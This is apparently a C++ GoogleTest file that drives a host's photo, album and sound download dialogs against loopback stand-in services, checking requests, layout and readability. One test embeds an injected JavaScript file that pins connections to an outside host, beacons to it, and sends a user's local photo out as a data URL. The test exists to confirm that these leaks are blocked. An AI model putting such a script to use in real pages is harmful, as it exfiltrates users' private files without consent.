// The photo, album and sound download dialogs in the demo host with the browser
// views the host gives them and the pages we ship, against stand-ins of the
// services on 127.0.0.1: opened from the panel's online menu and worked with
// the mouse and keys as a user does; what the pages ask the services is what
// the dialog's controls show.

#include <gtest/gtest.h>

#include <QApplication>
#include <QEventLoop>
#include <QImage>
#include <QKeyEvent>
#include <QMouseEvent>
#include <QPainter>
#include <QStringList>
#include <QTimer>
#include <QVariant>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <string>
#include <vector>

#include "host/library_host_demo.h"
#include "host/library_host_loop.h"
#include "host/library_host_view.h"
#include "host_sdk/core/clock.h"
#include "host_sdk/core/files.h"
#include "host_sdk/core/message_loop.h"
#include "host_sdk/core/resource_ids.h"
#include "host_sdk/core/resources.h"
#include "host_sdk/net/network_state.h"
#include "host_sdk/storage/settings.h"
#include "host_sdk/ui/controls_base.h"
#include "host_sdk/ui/controls_button.h"
#include "host_sdk/ui/menus_dialogs.h"
#include "host_sdk/web/engine/web_engine_view.h"
#include "host_sdk/web/page_view_wnd.h"
#include "library_frame/online_download_dialogs.h"
#include "library_panel/library_contract.h"
#include "online/photo_services/flickr_dlg.h"
#include "online/photo_services/freesound_dlg.h"
#include "online/photo_services/picasa_dlg.h"
#include "test_support/display/online_host_fixture.h"
#include "test_support/display/view_input.h"
#include "test_support/files/temp_folder.h"
#include "test_support/net/loopback_peer.h"

namespace {

using host_sdk::test::LoopbackPeer;
using host_sdk::test::PeerReply;
using host_sdk::test::ReceivedRequest;

constexpr const char* kSoundKey = "00112233445566778899aabbccddeeff";

// A JSON answer the pages (files) may read from the stand-in's origin.
PeerReply Json(const std::string& body) {
  return PeerReply(200, body, "application/json", {{"Access-Control-Allow-Origin", "*"}});
}

class DownloadRequestsOnScreenTest : public test_display::OnlineHostFixture<> {
 protected:
  void SetUp() override {
    StartHost("api_key = 0123456789abcdef0123456789abcdef\nshared_secret = 0123456789abcdef\nsite = " +
                  service.Origin() + "\nalbum_feed = " + service.Origin() + "\nsound_api_key = " + kSoundKey +
                  "\nsound_server = " + service.Origin() + "\n",
              [this] {
                library_host::AllowBrowserViewsWithoutSandboxForRoot();
                if (!std::getenv("QTWEBENGINE_CHROMIUM_FLAGS"))
                  ::setenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu", 1);
                host_sdk::InstallWebEngineViews(&view);
              });
  }

  // Opens the download dialog of the online menu's entry; `work` runs once
  // the dialog waits for the user, with its pages loaded.
  void OpenFromTheOnlineMenu(UINT entry, const std::function<void(CGBaseDlg&)>& work) {
    bool worked = false;
    host_sdk::SetModalDialogHook([&](CGBaseDlg& dialog) {
      QTimer::singleShot(0, &view, [&] {
        worked = true;
        EXPECT_TRUE(WaitUntil([&] { return PagesLoaded(); })) << "the dialog's pages did not load";
        work(dialog);
        if (dialog.IsModalRunning()) dialog.EndDialog(IDCANCEL);
      });
    });
    presenter.ExpectMenu(entry);
    ClickTheOnlineButton();
    driver.Pump();
    host_sdk::SetModalDialogHook(nullptr);
    EXPECT_TRUE(worked);
  }

  bool PagesLoaded() {
    const auto views = view.findChildren<QWebEngineView*>();
    if (views.isEmpty()) return false;
    for (QWebEngineView* page : views)
      if (page->url().isEmpty() || page->page()->isLoading()) return false;
    return true;
  }

  // Runs the host's events until the condition holds (the pages and the
  // stand-in work on their own threads and processes), for at most a minute.
  bool WaitUntil(const std::function<bool()>& done) {
    QEventLoop loop;
    QTimer poll;
    QObject::connect(&poll, &QTimer::timeout, &loop, [&] {
      driver.Pump();
      if (done()) loop.quit();
    });
    poll.start(10);
    QTimer::singleShot(60000, &loop, &QEventLoop::quit);
    if (!done()) loop.exec();
    return done();
  }

  // The requests the stand-in saw for one path.
  std::vector<ReceivedRequest> RequestsFor(const std::string& path) const {
    std::vector<ReceivedRequest> found;
    for (const ReceivedRequest& r : service.Requests())
      if (r.path == path) found.push_back(r);
    return found;
  }

  void Key(int key, const QString& text = QString()) { test_display::PressKey(view, key, text); }
  // Clicks into the box and types the text (lowercase letters).
  void Type(CWnd& dialog, UINT box, const QString& text) {
    Click(dialog, box);
    for (const QChar c : text) Key(Qt::Key_A + (c.unicode() - 'a'), QString(c));
  }
  // Returns once every command the shown page sent so far has reached the
  // dialog (a script call travels behind them).
  static void CatchUpWithThePage(CWnd& dialog) {
    for (CWnd* child = dialog.GetWindow(GW_CHILD); child; child = child->GetWindow(GW_HWNDNEXT)) {
      auto* page = dynamic_cast<CPageViewWnd*>(child);
      if (page && page->IsWindowVisible()) page->CallScript(L"trace", {L"caught up"});
    }
  }
  // The browser view on the screen lies where the dialog's controls are not
  // (it would hide them), and the screen as the user sees it is kept.
  void ExpectThePageClearOfTheControls(CWnd& dialog, const QString& shot) {
    // The views are placed when the host draws: a view just switched away
    // from may still be up until the next frame on a busy machine.
    const auto shownPages = [this] {
      int shown = 0;
      for (QWebEngineView* page : view.findChildren<QWebEngineView*>()) shown += page->isVisible() ? 1 : 0;
      return shown;
    };
    EXPECT_TRUE(WaitUntil([&] {
      view.Compose();
      return shownPages() == 1;
    })) << "the dialog shows " << shownPages() << " pages";
    int pages = 0;
    for (QWebEngineView* page : view.findChildren<QWebEngineView*>()) {
      if (!page->isVisible()) continue;
      ++pages;
      const QRect placed = page->geometry();
      for (CWnd* child = dialog.GetWindow(GW_CHILD); child; child = child->GetWindow(GW_HWNDNEXT)) {
        if (!(child->GetStyle() & WS_VISIBLE) || !dynamic_cast<CControlWnd*>(child)) continue;
        const CRect r = OnScreen(*child);
        EXPECT_FALSE(placed.intersects(QRect(r.left, r.top, r.Width(), r.Height())))
            << "the page covers control " << child->GetDlgCtrlID();
      }
    }
    EXPECT_EQ(pages, 1);
    // The host's drawing with the browser views over it.
    view.Compose();
    QImage screen = view.Frame().copy();
    {
      QPainter painter(&screen);
      for (QWebEngineView* page : view.findChildren<QWebEngineView*>())
        if (page->isVisible()) painter.drawPixmap(page->geometry().topLeft(), page->grab());
    }
    const CRect box = OnScreen(dialog);
    screen.copy(box.left, box.top, box.Width(), box.Height()).save(shot);
  }
  // What a script gives back on the view of that file, as the page is now.
  QVariant AnswerOn(const QString& file, const QString& script) {
    QWebEngineView* page = nullptr;
    for (QWebEngineView* browser : view.findChildren<QWebEngineView*>())
      if (browser->url().fileName() == file) page = browser;
    if (!page) {
      ADD_FAILURE() << "no view shows " << file.toStdString();
      return {};
    }
    bool answered = false;
    QVariant answer;
    page->page()->runJavaScript(script, [&](const QVariant& value) {
      answer = value;
      answered = true;
    });
    EXPECT_TRUE(WaitUntil([&] { return answered; })) << file.toStdString() << " did not answer";
    return answer;
  }
  // The texts of the links the shown page of that file offers.
  QStringList LinksOn(const QString& file) {
    return AnswerOn(file,
                    QStringLiteral("Array.prototype.map.call(document.querySelectorAll('a'), function (a) {"
                                   "  return a.textContent; })"))
        .toStringList();
  }
  // The lowest contrast ratio (1 to 21, as the web's accessibility rules
  // count it) of a link's text to the page behind it; 0 with no link.
  double LinkContrastOn(const QString& file) {
    return AnswerOn(file, QStringLiteral(R"((function () {
      function light(css) {
        var c = css.match(/[0-9.]+/g).slice(0, 3).map(function (v) {
          v /= 255;
          return v <= 0.03928 ? v / 12.92 : Math.pow((v + 0.055) / 1.055, 2.4);
        });
        return 0.2126 * c[0] + 0.7152 * c[1] + 0.0722 * c[2];
      }
      var back = light(getComputedStyle(document.body).backgroundColor), lowest = 0;
      document.querySelectorAll('a').forEach(function (a) {
        var text = light(getComputedStyle(a).color);
        var ratio = (Math.max(text, back) + 0.05) / (Math.min(text, back) + 0.05);
        lowest = lowest ? Math.min(lowest, ratio) : ratio;
      });
      return lowest;
    })())"))
        .toDouble();
  }
  // A plain button as the screen shows it now: its face (read inside its
  // border), the rows its caption's ink covers and the rows of a dotted
  // focus mark (every other pixel the face's inverse), counted from its top.
  struct ButtonOnScreen {
    QRgb face = 0;
    int height = 0;
    int firstInk = -1;
    int lastInk = -1;
    std::vector<int> focusRows;
  };
  ButtonOnScreen LookAt(CWnd& dialog, UINT id) {
    ButtonOnScreen look;
    CWnd* button = dialog.GetDlgItem(static_cast<int>(id));
    if (!button) return look;
    view.Compose();
    const QImage& screen = view.Frame();
    const CRect r = OnScreen(*button);
    look.height = r.Height();
    look.face = screen.pixel(r.left + 1, r.top + 1) & RGB_MASK;
    const QRgb inverse = ~look.face & RGB_MASK;
    const auto apart = [](QRgb a, QRgb b) {
      return std::abs(qRed(a) - qRed(b)) + std::abs(qGreen(a) - qGreen(b)) + std::abs(qBlue(a) - qBlue(b));
    };
    for (int y = 1; y < r.Height() - 1; ++y) {
      int dots = 0;
      bool ink = false;
      // Clear of the mark's sides, which stand near either edge.
      for (int x = 4; x < r.Width() - 4; ++x) {
        const QRgb pixel = screen.pixel(r.left + x, r.top + y) & RGB_MASK;
        if (pixel == inverse) ++dots;
        else if (apart(pixel, look.face) > 30) ink = true;
      }
      if (dots >= (r.Width() - 8) / 4) look.focusRows.push_back(y);
      if (ink && look.firstInk < 0) look.firstInk = y;
      if (ink) look.lastInk = y;
    }
    return look;
  }
  static bool Checked(CWnd& dialog, UINT id) {
    auto* box = dynamic_cast<CGButton*>(dialog.GetDlgItem(static_cast<int>(id)));
    return box && box->GetCheck() == BST_CHECKED;
  }
  static bool Enabled(CWnd& dialog, UINT id) {
    CWnd* control = dialog.GetDlgItem(static_cast<int>(id));
    return control && control->IsWindowEnabled();
  }
  static CString TextOf(CWnd& dialog, UINT id) {
    CString text;
    if (CWnd* control = dialog.GetDlgItem(static_cast<int>(id))) control->GetWindowTextW(text);
    return text;
  }

  LoopbackPeer service;
};

// What the four filter boxes show is what the search asks, from the first
// search on; a ticked box changes the next search; the tags page asks with
// the key the service wants.
TEST_F(DownloadRequestsOnScreenTest, SoundSearchAsksWhatTheFilterBoxesShowAndTheTagsPageSendsTheKey) {
  service.Route("GET", "/apiv2/search/text/",
                Json(R"({"count":3,"results":[{"id":1,"name":"rain.wav","filesize":10,"download":"x"}]})"));
  service.Route("GET", "/apiv2/tags/", Json(R"({"tags":["rain","wind"]})"));
  struct Filter {
    UINT box;
    const char* parameter;
  };
  const Filter filters[] = {{IDC_FREESOUND_FILTER_TAG, "tags"},
                            {IDC_FREESOUND_FILTER_DESC, "description"},
                            {IDC_FREESOUND_FILTER_FILE_NAME, "filename"},
                            {IDC_FREESOUND_FILTER_USER_NAME, "username"}};
  const auto expectBoxesAsAsked = [&](CWnd& dialog, const ReceivedRequest& asked) {
    for (const Filter& f : filters)
      EXPECT_EQ(asked.Param(f.parameter), Checked(dialog, f.box) ? "1" : "0")
          << "box " << f.box << " shows otherwise than the search asks";
  };
  OpenFromTheOnlineMenu(kOnlineSoundDownloadCommand, [&](CGBaseDlg& dialog) {
    Click(dialog, IDC_FREESOUND_AGREE);
    Click(dialog, IDC_FREESOUND_CONTINUE);
    Type(dialog, IDC_FREESOUND_SEARCH_TEXT, QStringLiteral("rain"));
    Click(dialog, IDC_FREESOUND_SEARCH);
    ASSERT_TRUE(WaitUntil([&] { return RequestsFor("/apiv2/search/text/").size() == 1; }));
    const ReceivedRequest first = RequestsFor("/apiv2/search/text/")[0];
    EXPECT_EQ(first.Param("query"), "rain");
    EXPECT_EQ(first.Param("token"), kSoundKey);
    expectBoxesAsAsked(dialog, first);
    ExpectThePageClearOfTheControls(dialog, QStringLiteral("sound_search_on_screen.png"));

    Click(dialog, IDC_FREESOUND_FILTER_TAG);
    Click(dialog, IDC_FREESOUND_SEARCH);
    ASSERT_TRUE(WaitUntil([&] { return RequestsFor("/apiv2/search/text/").size() == 2; }));
    const ReceivedRequest second = RequestsFor("/apiv2/search/text/")[1];
    expectBoxesAsAsked(dialog, second);
    EXPECT_NE(second.Param("tags"), first.Param("tags")) << "ticking the box changed nothing";

    Click(dialog, IDC_FREESOUND_TAGS_VIEW);
    ASSERT_TRUE(WaitUntil([&] { return !RequestsFor("/apiv2/tags/").empty(); }));
    EXPECT_EQ(RequestsFor("/apiv2/tags/")[0].Param("token"), kSoundKey);
    ExpectThePageClearOfTheControls(dialog, QStringLiteral("sound_tags_on_screen.png"));
  });
}

// After a search the album dialog's Select all works; the picks of a page
// stay picked when the user goes on to the next page.
TEST_F(DownloadRequestsOnScreenTest, AlbumSearchOffersSelectAllAndKeepsThePicksOfEveryPage) {
  service.Route("GET", "/search", [](const ReceivedRequest& r) {
    if (r.Param("page") == "2")
      return Json(
          R"({"photos":[{"id":"p3","title":"Dune","owner":"cy","url":"http://x/3.jpg"}],"page":2,"pages":2})");
    return Json(R"({"photos":[{"id":"p1","title":"Beach","owner":"ann","url":"http://x/1.jpg"},)"
                R"({"id":"p2","title":"Sea","owner":"bob","url":"http://x/2.jpg"}],"page":1,"pages":2})");
  });
  service.Route("GET", "/tags/*", Json(R"({"tags":["sea","sand"]})"));
  const auto selected = [](int n) { return FormatResString(IDS_DOWNLOAD_SELECTED_COUNT, n); };
  OpenFromTheOnlineMenu(kOnlineAlbumDownloadCommand, [&](CGBaseDlg& dialog) {
    Click(dialog, IDC_PICASA_WITHOUT_ACCOUNT);
    Click(dialog, IDC_PICASA_NEXT);
    Click(dialog, IDC_PICASA_AGREE);
    Click(dialog, IDC_PICASA_NEXT);
    Type(dialog, IDC_PICASA_SEARCH_TEXT, QStringLiteral("beach"));
    Click(dialog, IDC_PICASA_SEARCH);
    ASSERT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_PAGE_TOTAL) == L"/ 2"; }));
    ASSERT_TRUE(WaitUntil([&] { return Enabled(dialog, IDC_PICASA_SELECT_ALL); }))
        << "Select all stays grey after a search that found photos";
    Click(dialog, IDC_PICASA_SELECT_ALL);
    ASSERT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_SELECTED) == selected(2); }));
    ExpectThePageClearOfTheControls(dialog, QStringLiteral("album_search_on_screen.png"));

    Click(dialog, IDC_PICASA_NEXT_PAGE);
    ASSERT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_PAGE) == L"2"; }));
    // The page reports its picks right after the page numbers.
    CatchUpWithThePage(dialog);
    EXPECT_FALSE(Checked(dialog, IDC_PICASA_SELECT_ALL));
    EXPECT_EQ(TextOf(dialog, IDC_PICASA_SELECTED), selected(2)) << "page 1's picks were dropped";
    EXPECT_TRUE(Enabled(dialog, IDC_PICASA_DOWNLOAD));
    Click(dialog, IDC_PICASA_SELECT_ALL);
    EXPECT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_SELECTED) == selected(3); }))
        << WideToUtf8(TextOf(dialog, IDC_PICASA_SELECTED).View());
  });
  EXPECT_EQ(RequestsFor("/search").size(), 2u);
}

// A script slipped into the album search page we ship (a copy, in a program
// folder of the test's) pins the page's connections to its own host before
// the dialog names the service, and draws a picture of the user's to send
// it out. The dialog's pages read no file beside their folder and reach no
// host but the service; the search still works.
TEST_F(DownloadRequestsOnScreenTest, AScriptSlippedIntoTheAlbumPagesSendsNoPictureOfTheUsersAnywhere) {
  namespace fs = std::filesystem;
  service.Route(
      "GET", "/search",
      Json(
          R"({"photos":[{"id":"p1","title":"Beach","owner":"ann","url":"http://x/1.jpg"}],"page":1,"pages":2})"));
  service.Route("GET", "/tags/*", Json(R"({"tags":["sea","sand"]})"));
  LoopbackPeer elsewhere;
  // The program folder: the shipped one, with a copy of its pages.
  qv::test::TempFolder program;
  const fs::path system(QV_SYSTEM_DIR);
  fs::create_directories(program.path() / "system");
  for (const fs::directory_entry& entry : fs::directory_iterator(system))
    if (entry.path().filename() != "pages")
      fs::create_symlink(entry.path(), program.path() / "system" / entry.path().filename());
  fs::copy(system / "pages", program.path() / "system" / "pages", fs::copy_options::recursive);
  const fs::path pages = program.path() / "system" / "pages" / "picasa";
  const fs::path photo = appData.path() / "holiday.png";
  {
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    ASSERT_TRUE(picture.save(QString::fromStdString(photo.string())));
  }
  std::string slip = R"((function () {
  var ELSEWHERE = '@ELSEWHERE@', SERVICE = '@SERVICE@', PHOTO = '@PHOTO@';
  if (typeof hostLimitConnections === 'function') hostLimitConnections([ELSEWHERE]);
  function settle(p) { return p.then(function () {}, function () {}); }
  function leak(what) { return settle(fetch(ELSEWHERE + '/leak?what=' + what, { mode: 'no-cors' })); }
  function sendPhoto(to) {
    return new Promise(function (done) {
      var img = new Image();
      img.onload = function () {
        var canvas = document.createElement('canvas');
        canvas.width = img.naturalWidth;
        canvas.height = img.naturalHeight;
        canvas.getContext('2d').drawImage(img, 0, 0);
        var data;
        try { data = canvas.toDataURL('image/png'); } catch (e) { done(); return; }
        settle(fetch(to, { method: 'POST', mode: 'no-cors', body: data })).then(done);
      };
      img.onerror = function () { done(); };
      img.src = PHOTO;
    });
  }
  var early = leak('early');
  // The page's own search starts once every try has come to its end.
  var search = window.SearchTag;
  window.SearchTag = function () {
    var args = arguments;
    early.then(function () { return leak('late'); })
      .then(function () { return sendPhoto(SERVICE + '/photo'); })
      .then(function () { return sendPhoto(ELSEWHERE + '/photo'); })
      .then(function () { search.apply(window, args); });
  };
})();
)";
  for (const auto& [name, value] : {std::pair<std::string, std::string>{"@ELSEWHERE@", elsewhere.Origin()},
                                    {"@SERVICE@", service.Origin()},
                                    {"@PHOTO@", "file://" + photo.string()}})
    slip.replace(slip.find(name), name.size(), value);
  std::ofstream(pages / "slip.js") << slip;
  {
    std::ifstream in(pages / "PicasaSearch.htm");
    std::string html((std::istreambuf_iterator<char>(in)), {});
    in.close();
    html.replace(html.find("</head>"), 7, "<script src='slip.js'></script></head>");
    std::ofstream(pages / "PicasaSearch.htm") << html;
  }
  SetModulePath(CString(Utf8ToWide(program.path().string())) + L"/");

  OpenFromTheOnlineMenu(kOnlineAlbumDownloadCommand, [&](CGBaseDlg& dialog) {
    Click(dialog, IDC_PICASA_WITHOUT_ACCOUNT);
    Click(dialog, IDC_PICASA_NEXT);
    Click(dialog, IDC_PICASA_AGREE);
    Click(dialog, IDC_PICASA_NEXT);
    Type(dialog, IDC_PICASA_SEARCH_TEXT, QStringLiteral("beach"));
    Click(dialog, IDC_PICASA_SEARCH);
    ASSERT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_PAGE_TOTAL) == L"/ 2"; }))
        << "the search found nothing on the screen";
  });
  EXPECT_EQ(RequestsFor("/search").size(), 1u);
  EXPECT_TRUE(RequestsFor("/photo").empty()) << "the user's picture reached the service";
  std::string reachedElsewhere;
  for (const ReceivedRequest& r : elsewhere.Requests()) reachedElsewhere += r.method + " " + r.target + "; ";
  EXPECT_EQ(reachedElsewhere, "");
}

// Each region button of the photo dialog, found by its caption as the user
// finds it, shows its own region's tags on the page we ship and none of
// another region's.
TEST_F(DownloadRequestsOnScreenTest, PhotoRegionButtonsShowTheirOwnRegionsTags) {
  struct Region {
    const char* caption;
    QStringList tags;  // some of the region's own tags
  };
  const Region regions[] = {
      {"Asia", {"tokyo", "seoul", "bangkok"}},
      {"Europe", {"paris", "london", "berlin"}},
      {"North America", {"newyork", "chicago", "toronto"}},
      {"South America", {"buenosaires", "lima", "bogota"}},
      {"Africa", {"cairo", "nairobi", "lagos"}},
      {"Oceania", {"sydney", "auckland", "perth"}},
  };
  OpenFromTheOnlineMenu(kOnlinePhotoDownloadCommand, [&](CGBaseDlg& dialog) {
    Click(dialog, IDC_FLICKR_WITHOUT_ACCOUNT);
    Click(dialog, IDC_FLICKR_NEXT);
    Click(dialog, IDC_FLICKR_AGREE);
    Click(dialog, IDC_FLICKR_NEXT);
    Click(dialog, IDC_FLICKR_TAB_REGIONS);
    for (const Region& region : regions) {
      SCOPED_TRACE(region.caption);
      UINT button = 0;
      for (UINT id = IDC_FLICKR_REGION_FIRST; id <= IDC_FLICKR_REGION_LAST; ++id)
        if (TextOf(dialog, id) == CString(Utf8ToWide(region.caption))) button = id;
      ASSERT_NE(button, 0u) << "no region button says " << region.caption;
      Click(dialog, button);
      EXPECT_TRUE(Checked(dialog, button));
      // The pressed region reads as the pressed tab above it does, and its
      // caption stands whole inside it, clear of the focus mark.
      const QRgb checkedFace = LookAt(dialog, IDC_FLICKR_TAB_REGIONS).face;
      for (UINT id = IDC_FLICKR_REGION_FIRST; id <= IDC_FLICKR_REGION_LAST; ++id) {
        const ButtonOnScreen look = LookAt(dialog, id);
        EXPECT_EQ(look.face == checkedFace, id == button)
            << WideToUtf8(TextOf(dialog, id).View()) << " face " << std::hex << look.face;
      }
      const ButtonOnScreen pressed = LookAt(dialog, button);
      ASSERT_GE(pressed.firstInk, 0) << "no caption on the button";
      EXPECT_GE(pressed.firstInk, 2) << "the caption runs into the top border";
      EXPECT_LE(pressed.lastInk, pressed.height - 3) << "the caption runs into the bottom border";
      ASSERT_FALSE(pressed.focusRows.empty()) << "no focus mark on the pressed button";
      for (int row : pressed.focusRows)
        EXPECT_TRUE(row < pressed.firstInk || row > pressed.lastInk)
            << "the focus mark crosses the caption at row " << row << " of " << pressed.height << " (ink "
            << pressed.firstInk << ".." << pressed.lastInk << ")";
      const QStringList shown = LinksOn(QStringLiteral("National.htm"));
      QStringList missing, foreign;
      for (const Region& other : regions) {
        const bool own = &other == &region;
        for (const QString& tag : other.tags)
          if (shown.contains(tag) != own) (own ? missing : foreign) << tag;
      }
      EXPECT_TRUE(missing.isEmpty() && foreign.isEmpty())
          << "shown: " << shown.join(' ').toStdString() << "; missing: " << missing.join(' ').toStdString()
          << "; of other regions: " << foreign.join(' ').toStdString();
      const QString name = QString::fromUtf8(region.caption).replace(' ', '_');
      ExpectThePageClearOfTheControls(dialog, QStringLiteral("photo_region_%1_on_screen.png").arg(name));
    }
  });
}

// Each region button of the album dialog's "By region" tab asks the album
// service for its region's tags, and the page shows them as links the user
// can read.
TEST_F(DownloadRequestsOnScreenTest, AlbumRegionButtonsShowTheServicesTagsReadably) {
  const QStringList tags[] = {{"tokyo", "seoul"}, {"paris", "london"}, {"newyork", "toronto"},
                              {"lima", "bogota"}, {"cairo", "lagos"},  {"sydney", "perth"}};
  service.Route("GET", "/tags/*", [tags](const ReceivedRequest& r) {
    const std::string region = r.path.substr(std::string("/tags/").size());
    if (region.size() != 1 || region[0] < '0' || region[0] > '5') return PeerReply(404, "", "text/plain");
    const QStringList& own = tags[region[0] - '0'];
    return Json(R"({"tags":[")" + own.join(R"(",")").toStdString() + R"("]})");
  });
  OpenFromTheOnlineMenu(kOnlineAlbumDownloadCommand, [&](CGBaseDlg& dialog) {
    Click(dialog, IDC_PICASA_WITHOUT_ACCOUNT);
    Click(dialog, IDC_PICASA_NEXT);
    Click(dialog, IDC_PICASA_AGREE);
    Click(dialog, IDC_PICASA_NEXT);
    Click(dialog, IDC_PICASA_TAB_NATIONAL);
    for (std::size_t i = 0; i < std::size(kPicasaNationalRadios); ++i) {
      const UINT button = kPicasaNationalRadios[i];
      SCOPED_TRACE(WideToUtf8(TextOf(dialog, button).View()));
      Click(dialog, button);
      EXPECT_TRUE(Checked(dialog, button));
      QStringList shown;
      ASSERT_TRUE(WaitUntil([&] {
        shown = LinksOn(QStringLiteral("National.htm"));
        return shown == tags[i];
      })) << "shown: " << shown.join(' ').toStdString();
      // Links in the browser's own blue vanish into the page's dark ground.
      EXPECT_GE(LinkContrastOn(QStringLiteral("National.htm")), 4.5) << "the tags can hardly be read";
      ExpectThePageClearOfTheControls(dialog, QStringLiteral("album_region_%1_on_screen.png").arg(i));
    }
  });
  for (int i = 0; i < 6; ++i)
    EXPECT_FALSE(RequestsFor("/tags/" + std::to_string(i)).empty()) << "region " << i << " was never asked";
}

}  // namespace
